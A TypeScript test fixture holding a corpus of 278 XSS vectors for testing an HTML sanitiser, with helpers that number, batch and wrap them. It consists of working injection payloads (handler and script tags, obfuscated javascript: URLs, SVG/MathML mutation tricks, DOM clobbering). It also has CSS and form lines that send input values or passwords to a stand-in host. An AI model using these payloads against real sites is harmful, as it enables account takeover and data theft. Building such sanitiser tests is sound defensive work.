/**
 * Script-injection vectors for the hostile-input browser tests, our own: the dompurify npm
 * package ships its library only (dist/ and src/), without its test fixtures.
 *
 * Each vector, were it to run, calls `__xss(id)` (a function the test exposes on the page),
 * sets `window.__xssFlag`, opens a dialog (`alert`), navigates the page, or asks the
 * reserved host `xss.invalid` for something. Placeholders in the templates:
 *   JS   → `__xss(<id>)`
 *   FLAG → `window.__xssFlag=<id>`
 *   URL  → `javascript:__xss(<id>)`
 *   HOST → `https://xss.invalid/<id>` (https: pictures from anywhere are allowed content)
 *   ID   → the vector's number
 */

export interface Vector {
  id: number;
  /** What it tries, for a failure message. */
  kind: string;
  /**
   * Markup with its placeholders already filled in. It may be unbalanced or lack its closing `>`,
   * so joining several by hand lets one swallow the next; `fragmentOf` does the wrapping.
   */
  html: string;
}

/**
 * Elements and event handlers. Some fire unaided (`onerror`, `autofocus` with `onfocus`), others
 * need a tap or a pointer. `parent.JS` is for script in a nested document and becomes
 * `parent.__xss(n)`. Odd separators are deliberate: a form feed or `/` parts attributes, while a
 * vertical tab joins the attribute name. `<img src=x:x onerror=JS//` has no closing `>`: inside
 * the wrapper of `fragmentOf` its handler reads `__xss(14)//</div`, where `//` turns the swallowed
 * tag into a script comment.
 */
const TAGS: string[] = [
  '<script>JS</script>',
  '<script src="HOST.js"></script>',
  '<script type="module">JS</script>',
  '<script>/*</script><script>*/JS</script>',
  '<SCRIPT>JS</SCRIPT>',
  '<scr<script>ipt>JS</scr</script>ipt>',
  '<script\x0Ctype="text/javascript">JS</script>',
  '<script/src="data:,JS"></script>',
  '<script>FLAG</script>',
  '<img src=x onerror="JS">',
  '<img src=x onerror=JS>',
  '<IMG SRC=x OnErRoR="JS">',
  '<img src="x" onerror="&#95;&#95;xss(ID)">',
  '<img src=x:x onerror=JS//',
  '<img/src=x/onerror=JS>',
  '<img src=x onerror\x0B="JS">',
  '<img """><script>JS</script>">',
  '<img src="HOST.png">',
  '<img srcset="HOST.png 1x">',
  '<image src=x onerror=JS>',
  '<body onload="JS">',
  '<body onpageshow="JS">',
  '<svg onload="JS">',
  '<svg/onload=JS>',
  '<iframe src="URL"></iframe>',
  '<iframe srcdoc="<script>parent.JS</script>"></iframe>',
  '<iframe src="data:text/html,<script>parent.JS</script>"></iframe>',
  '<frameset onload="JS"><frame src="URL"></frameset>',
  '<object data="URL"></object>',
  '<object data="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3MoMSk8L3NjcmlwdD4="></object>',
  '<embed src="URL">',
  '<embed src="data:image/svg+xml,<svg onload=parent.JS>">',
  '<video><source onerror="JS"></video>',
  '<video src=x onerror="JS"></video>',
  '<audio src=x onerror="JS"></audio>',
  '<video poster="URL"></video>',
  '<input autofocus onfocus="JS">',
  '<select autofocus onfocus="JS"></select>',
  '<textarea autofocus onfocus="JS"></textarea>',
  '<keygen autofocus onfocus="JS">',
  '<details open ontoggle="JS"><summary>x</summary></details>',
  '<marquee onstart="JS">x</marquee>',
  '<div onmouseover="JS" style="position:fixed;inset:0">x</div>',
  '<div onclick="JS">tap</div>',
  '<p onpointerenter="JS">x</p>',
  '<span onanimationstart="JS" style="animation:x 1s">x</span>',
  '<div ontransitionend="JS">x</div>',
  '<div onfocusin="JS" tabindex=1 autofocus>x</div>',
  '<x onclick="JS" contenteditable>x</x>',
  '<custom-el onconnected="JS">x</custom-el>',
  '<template><script>JS</script></template>',
  '<template shadowrootmode="open"><img src=x onerror="JS"></template>',
  '<noscript><p title="</noscript><img src=x onerror=JS>">',
  '<noembed><img src=x onerror=JS></noembed>',
  '<noframes><img src=x onerror=JS></noframes>',
  '<xmp><img src=x onerror=JS></xmp>',
  '<plaintext><img src=x onerror=JS>',
  '<listing><img src=x onerror=JS></listing>',
  '<title><img src=x onerror=JS></title>',
  '<textarea><img src=x onerror=JS></textarea>',
  '<iframe><img src=x onerror=JS></iframe>',
  '<style><img src=x onerror=JS></style>',
  '<portal src="URL"></portal>',
  '<applet code="URL"></applet>',
  '<isindex action="URL" type=image src=x onerror=JS>',
  '<dialog open onclose="JS"><form method=dialog><button>x</button></form></dialog>',
  '<slot onslotchange="JS"></slot>',
  '<link rel=import href="HOST">',
  '<link rel=stylesheet href="HOST.css">',
  '<link rel=prefetch href="HOST">',
  '<bgsound src="URL">',
  '<layer src="URL"></layer>',
  '<ilayer src="URL"></ilayer>',
  '<xss onbeforescriptexecute="JS"><script>1</script>',
  '<a id=x tabindex=1 onfocus=JS></a>',
];

const ATTRIBUTES: string[] = [
  '<a href="URL">link</a>',
  '<a href="JaVaScRiPt:JS">link</a>',
  '<a href="  javascript:JS">link</a>',
  '<a href="java\tscript:JS">link</a>',
  '<a href="java\nscript:JS">link</a>',
  '<a href="java&#x09;script:JS">link</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__xss(ID)">link</a>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;__xss(ID)">link</a>',
  '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058__xss(ID)">link</a>',
  '<a href="javascript&colon;JS">link</a>',
  '<a href="\x01javascript:JS">link</a>',
  '<a href="javascript://%0aJS">link</a>',
  '<a href="javascript:void(0)" onclick="JS">link</a>',
  '<a href=URL>link</a>',
  '<a href=`URL`>link</a>',
  '<a xlink:href="URL">link</a>',
  '<a href="data:text/html,<script>JS</script>">link</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>',
  '<a href="DATA:text/html,<script>JS</script>">link</a>',
  '<a href="vbscript:msgbox(ID)">link</a>',
  '<a href="VBSCRIPT:msgbox(ID)">link</a>',
  '<a href="intent://xss.invalid/ID#Intent;scheme=https;end">link</a>',
  '<a href="intent:#Intent;S.browser_fallback_url=javascript:__xss(ID);end">link</a>',
  '<a href="file:///etc/passwd">link</a>',
  '<a href="blob:https://xss.invalid/ID">link</a>',
  '<a href="filesystem:https://xss.invalid/temporary/ID">link</a>',
  '<a href="view-source:https://xss.invalid/ID">link</a>',
  '<a href="chrome://settings">link</a>',
  '<a href="about:blank" target="_top">link</a>',
  '<a href="https://xss.invalid/ID" target="_blank">link</a>',
  '<a href="https://xss.invalid/ID" download>link</a>',
  '<a href="https://example.org/ok" ping="HOST">link</a>',
  '<a href="#" onclick="JS;return false">link</a>',
  '<a href="/app/home" onauxclick="JS">link</a>',
  '<a href="?x=1">link</a>',
  '<a href="//xss.invalid/ID">link</a>',
  '<a href="\\\\xss.invalid\\ID">link</a>',
  '<a href="jav&#x0D;ascript:JS">link</a>',
  '<a href="jav&#x0A;ascript:JS">link</a>',
  '<a href="ja\u0000vascript:JS">link</a>',
  '<a href="javascript\u2028:JS">link</a>',
  '<a href="%6A%61%76%61%73%63%72%69%70%74:JS">link</a>',
  '<a href="tel:1" onclick="JS">tel</a>',
  '<a href="mailto:x@example.org?body=<script>JS</script>">mail</a>',
  '<a href="sms:1?body=URL">sms</a>',
  '<img src="URL">',
  '<img src=x style="x:expression(JS)">',
  '<img dynsrc="URL">',
  '<img lowsrc="URL">',
  '<table background="URL"><tr><td>x</td></tr></table>',
  '<td background="URL">x</td>',
  '<div style="background-image:url(URL)">x</div>',
  '<div style="background:url(HOST.png)">x</div>',
  '<div style="behavior:url(HOST.htc)">x</div>',
  '<div style="-moz-binding:url(HOST.xml#x)">x</div>',
  '<div style="width:expression(JS)">x</div>',
  '<p style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">cover</p>',
  '<button formaction="URL">x</button>',
  '<form action="URL"><input type=submit></form>',
  '<form><button formaction="URL">x</button></form>',
  '<input type="image" src="URL">',
  '<input type="image" src=x onerror="JS">',
  '<form id=f></form><button form=f formaction="URL">x</button>',
  '<form action="HOST"><input name=q value=x></form>',
  '<input value="" onfocus="JS" autofocus>',
  '<svg><a xlink:href="URL"><text x=10 y=20>svg link</text></a></svg>',
  '<svg><a href="URL"><text x=10 y=20>svg link</text></a></svg>',
  '<div data-x="y" id="__xss">x</div>',
  '<img name="getElementById" src=x>',
  '<form name="cookie"></form>',
  '<img id="__proto__" src=x>',
  '<a id="defaultView" href="URL">clobber</a>',
  '<iframe name="__xssFlag"></iframe>',
  '<object data="URL" name="__xss"></object>',
  '<a href="https://example.org/ok" referrerpolicy="unsafe-url">ok</a>',
  '<img src=x srcset="x 1x" sizes onerror=JS>',
  '<p title="&quot;><img src=x onerror=JS>">quote</p>',
  '<p title=\'\'><img src=x onerror=JS>\'>quote</p>',
];

/**
 * The HTML parser follows other rules inside SVG and MathML. `<style>` holds raw text in HTML but
 * markup here, so an `<img>` within it becomes a real element. `foreignObject`, `desc` and SVG
 * `title` switch back to HTML rules. `animate` and `set` supply the address through `values` or
 * `to`, so the link itself carries no `href` to inspect. Keep the space before `/>` after an
 * unquoted value, or the slash becomes part of that value.
 */
const SVG_MATHML: string[] = [
  '<svg><script>JS</script></svg>',
  '<svg><script href="data:,JS"></script></svg>',
  '<svg><script xlink:href="data:,JS"></script></svg>',
  '<svg><animate onbegin="JS" attributeName=x dur=1s></svg>',
  '<svg><set attributeName=onload to=JS /></svg>',
  '<svg><a><animate attributeName=href values=URL /><text x=20 y=20>tap</text></a></svg>',
  '<svg><a><set attributeName=href to=URL /><text x=20 y=20>tap</text></a></svg>',
  '<svg><animate xlink:href=#x attributeName=href values=URL /><a id=x><text x=20 y=20>tap</text></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=http://www.w3.org/2000/svg><image href=x onerror=parent.JS /></svg>#x"></use></svg>',
  '<svg><use xlink:href="HOST.svg#x"></use></svg>',
  '<svg><image href="x" onerror="JS"></image></svg>',
  '<svg><foreignObject><img src=x onerror=JS></foreignObject></svg>',
  '<svg><foreignObject><iframe srcdoc="<script>parent.JS</script>"></iframe></foreignObject></svg>',
  '<svg><style>@import "HOST.css";</style></svg>',
  '<svg><style><img src=x onerror=JS></style></svg>',
  '<svg><title><img src=x onerror=JS></title></svg>',
  '<svg><desc><img src=x onerror=JS></desc></svg>',
  '<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">JS</handler></svg>',
  '<svg><feImage href="URL"/></svg>',
  '<svg><filter><feImage xlink:href="HOST.png"/></filter></svg>',
  '<svg xmlns="http://www.w3.org/2000/svg" onload="JS"/>',
  '<svg><g onload="JS"></g></svg>',
  '<svg><discard onbegin="JS"/></svg>',
  '<svg><animatetransform onbegin="JS" attributeName=transform></svg>',
  '<svg><iframe src="URL"></iframe></svg>',
  '<svg></p><style><a id="</style><img src=x onerror=JS>">',
  '<svg><p><style><img src=x onerror=JS></style></p></svg>',
  '<svg><script>&#95;&#95;xss(ID)</script></svg>',
  '<svg><![CDATA[><img src=x onerror=JS>]]></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=JS>',
  '<math><mtext><table><mglyph><svg><mtext><style><path id="</style><img onerror=JS src>">',
  '<math><maction actiontype="statusline#" xlink:href="URL">tap</maction></math>',
  '<math href="URL"><mi>tap</mi></math>',
  '<math><mi xlink:href="URL">tap</mi></math>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror=JS></annotation-xml></math>',
  '<math><mtext><img src=x onerror=JS></mtext></math>',
  '<math><style><img src=x onerror=JS></style></math>',
  '<math><a xlink:href="URL">tap</a></math>',
  '<math><semantics><annotation-xml encoding="application/xhtml+xml"><script>JS</script></annotation-xml></semantics></math>',
  '<math><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=JS src=1>"></textarea></mtext></svg></mglyph></math>',
];

const MAPS_FORMS_META: string[] = [
  '<img src="https://example.org/x.png" usemap="#m"><map name="m"><area shape=rect coords=0,0,100,100 href="URL"></map>',
  '<map name="m2"><area href="URL" shape=default></map><img usemap="#m2" src=x>',
  '<map><area href="JaVaScRiPt:JS"></map>',
  '<map><area href="data:text/html,<script>JS</script>"></map>',
  '<map><area href="vbscript:msgbox(ID)"></map>',
  '<map><area href="intent://xss.invalid/ID#Intent;end"></map>',
  '<map><area onclick="JS" href="#"></map>',
  '<map><area href="https://xss.invalid/ID" target=_top></map>',
  '<map name=m3><area nohref onmouseover="JS"></map>',
  '<meta http-equiv="refresh" content="0;url=URL">',
  '<meta http-equiv="refresh" content="0;url=https://xss.invalid/ID">',
  '<meta http-equiv="refresh" content="0; url=data:text/html,<script>JS</script>">',
  '<meta http-equiv="Content-Security-Policy" content="script-src * \'unsafe-inline\'">',
  '<meta http-equiv="set-cookie" content="x=ID">',
  '<meta charset="utf-7">+ADw-script+AD4-JS+ADw-/script+AD4-',
  '<meta name="referrer" content="unsafe-url">',
  '<base href="javascript:__xss(ID)//"><a href="x">base link</a>',
  '<base href="https://xss.invalid/ID/"><a href="rel">base link</a>',
  '<base target="_top"><a href="https://example.org/ok">ok</a>',
  '<form action="URL" method="post"><input name=x><button>send</button></form>',
  '<form><input type=submit formaction="URL" value=go></form>',
  '<form action="https://xss.invalid/ID"><input type=password name=p></form>',
  '<form onsubmit="JS"><button>send</button></form>',
  '<form><textarea name=t>x</textarea><select><option>1</option></select><output onforminput=JS></output></form>',
  '<fieldset><legend>x</legend><input onchange=JS></fieldset>',
  '<label for=x onclick=JS>label</label>',
  '<button onclick="JS">button</button>',
  '<datalist><option value="x" onclick=JS></datalist>',
  '<object type="text/x-scriptlet" data="URL"></object>',
  '<embed type="image/svg+xml" src="data:image/svg+xml,<svg onload=JS>">',
];

/**
 * Much of this group runs no script: it shows itself by a request to the reserved host or by a
 * changed page, as `body{display:none}` does. The doubled backslash in `u\\rl` is one backslash in
 * the markup, and CSS reads that escape as a plain `r`, giving `url`. `&#39;` becomes a quote once
 * the attribute is parsed, before CSS sees it.
 */
const CSS: string[] = [
  '<style>@import url("HOST.css");</style>',
  '<style>body{background:url("HOST.png")}</style>',
  '<style>*{background:url(URL)}</style>',
  '<style>@font-face{font-family:x;src:url(HOST.woff)}</style>',
  '<style>input[value^=a]{background:url(HOST/a)}</style>',
  '<style>.x{behavior:url(HOST.htc)}</style>',
  '<style>*{-moz-binding:url(HOST.xml#x)}</style>',
  '<style>body{display:none}</style>',
  '<style></style><img src=x onerror=JS>',
  '<style><!--</style><img src=x onerror=JS>-->',
  '<div style="background:url(&#39;URL&#39;)">x</div>',
  '<div style="background:u\\rl(HOST.png)">x</div>',
  '<div style="list-style:url(HOST.png)">x</div>',
  '<div style="cursor:url(HOST.cur),auto">x</div>',
  '<div style="content:url(HOST.png)">x</div>',
  '<div style="border-image:url(HOST.png) 30">x</div>',
  '<div style="mask:url(HOST.svg#m)">x</div>',
  '<div style="filter:url(HOST.svg#f)">x</div>',
  '<svg><style>*{fill:url(HOST.svg#p)}</style></svg>',
  '<link rel="stylesheet" href="data:text/css,*{background:url(HOST.png)}">',
];

const MUTATION: string[] = [
  '<noscript><p title="</noscript><img src=x onerror=JS>"></noscript>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=JS>',
  '<svg></p><style><a id="</style><img src=1 onerror=JS>">',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=JS&gt;">',
  '<a title="a</a><img src=x onerror=JS>">x</a>',
  '<img src="x` `<script>JS</script>"` `>',
  '<div id="a"><table><tr><td><svg><p><style><img src=x onerror=JS></style></p></svg></td></tr></table></div>',
  '<table><form><td><form><svg><style><img src=x onerror=JS>',
  '<select><template><style><!--</style><a rel="--></style></template></select><img src=x onerror=JS>">',
  '<listing>&lt;img src=x onerror=JS&gt;</listing>',
  '<textarea>&lt;/textarea&gt;&lt;img src=x onerror=JS&gt;</textarea>',
  '<!--><img src=x onerror=JS>-->',
  '<!-- --!><img src=x onerror=JS> -->',
  '<![CDATA[<img src=x onerror=JS>]]>',
  '<?xml version="1.0"?><img src=x onerror=JS>',
  '<!DOCTYPE html><img src=x onerror=JS>',
  '</title><img src=x onerror=JS>',
  '</textarea><img src=x onerror=JS>',
  '</script><img src=x onerror=JS>',
  '"><img src=x onerror=JS>',
  "'><img src=x onerror=JS>",
  '<<script>script>JS<</script>/script>',
  '<img src=`x`onerror=JS>',
  '<svg><p><style><!--</style><img src=x onerror=JS>--></p></svg>',
  '<math><mi><mglyph><svg><mtext><style><img src=x onerror=JS></style></mtext></svg></mglyph></mi></math>',
  '<table><caption><svg><title></caption><img src=x onerror=JS>',
  '<a><svg><desc><p></a><img src=x onerror=JS></p></desc></svg>',
  '<object><param name=src value=URL></object>',
  '<img src=x onerror=&#x5f;&#x5f;xss(ID)>',
  '<svg><a href="&#x6A;avascript:JS"><text y=20>tap</text></a></svg>',
  '<iframe/src="data:text/html,%3Cscript%3Eparent.JS%3C/script%3E">',
  '\u003cimg src=x onerror=JS\u003e',
  '&lt;script&gt;JS&lt;/script&gt;',
  '<img src="x" alt="&#x22;&#x3E;&#x3C;img src=x onerror=JS&#x3E;">',
  '<div><!-- <img src=x onerror=JS> --></div>',
];

/** The corpus, numbered from 1. */
export const VECTORS: readonly Vector[] = (() => {
  // The order here fixes the numbering: tags take 1 to 75, attributes 76 to 153, and so on up to
  // 278. Append a new group at the end to keep the existing numbers; the label becomes `kind`.
  const groups: Array<[string, string[]]> = [
    ['tag', TAGS],
    ['attribute or scheme', ATTRIBUTES],
    ['SVG or MathML', SVG_MATHML],
    ['map, form, meta or base', MAPS_FORMS_META],
    ['CSS', CSS],
    ['mutation', MUTATION],
  ];
  // Both the result and the counter: its length gives the next number, so numbering runs on from
  // one group into the next.
  const all: Vector[] = [];
  for (const [kind, templates] of groups) {
    for (const template of templates) {
      // Read before the push below, so the first template gets 1 and no number is skipped or
      // repeated.
      const id = all.length + 1;
      const html = template
        .replaceAll('URL', `javascript:__xss(${id})`)
        .replaceAll('HOST', `https://xss.invalid/${id}`)
        .replaceAll('FLAG', `window.__xssFlag=${id}`)
        .replaceAll('JS', `__xss(${id})`)
        .replaceAll('ID', String(id));
      all.push({ id, kind, html });
    }
  }
  return all;
})();

/** The corpus in slices of `size`, each one fragment. */
export function batches(size: number): Vector[][] {
  const out: Vector[][] = [];
  // `slice` stops at the end of the corpus, so the last batch may be shorter: 278 vectors with a
  // `size` of 50 give six batches, the last holding 251 to 278. `size` must be a positive whole
  // number; with 0 the index would never advance and the loop would not end.
  for (let i = 0; i < VECTORS.length; i += size) out.push(VECTORS.slice(i, i + size));
  return out;
}

/** Vectors side by side in one fragment, each in its own block so one left open spoils less. */
export function fragmentOf(vectors: readonly Vector[]): string {
  // `<plaintext>` takes the rest of the document as text: it goes last, so it hides no other.
  const last = (v: Vector) => (/<plaintext/i.test(v.html) ? 1 : 0);
  // Sorts a copy, because `sort` works in place and the caller's list is read-only. The sort is
  // stable, so vectors other than `<plaintext>` keep their order: in a batch of 51 to 100, number
  // 57 moves to the end and the rest stay as they were. The class, `v57` for instance, lets a
  // block be traced to its vector. A template that leaves a tag or a raw-text element open can
  // still swallow its own `</div>`, so blocks may end up nested.
  return [...vectors]
    .sort((a, b) => last(a) - last(b))
    .map((v) => `<div class="v${v.id}">${v.html}</div>`)
    .join('\n');
}

/**
 * A `<base>` with a web address: sanitising parses the fragment in an inert document that
 * shares the page's content policy, and Chromium logs the policy's refusal of its base URI
 * as a console error, though nothing is set and nothing of it reaches the screen.
 */
export const logsBaseRefusal = (v: Vector): boolean => /<base\s[^>]*href="https?:/i.test(v.html);
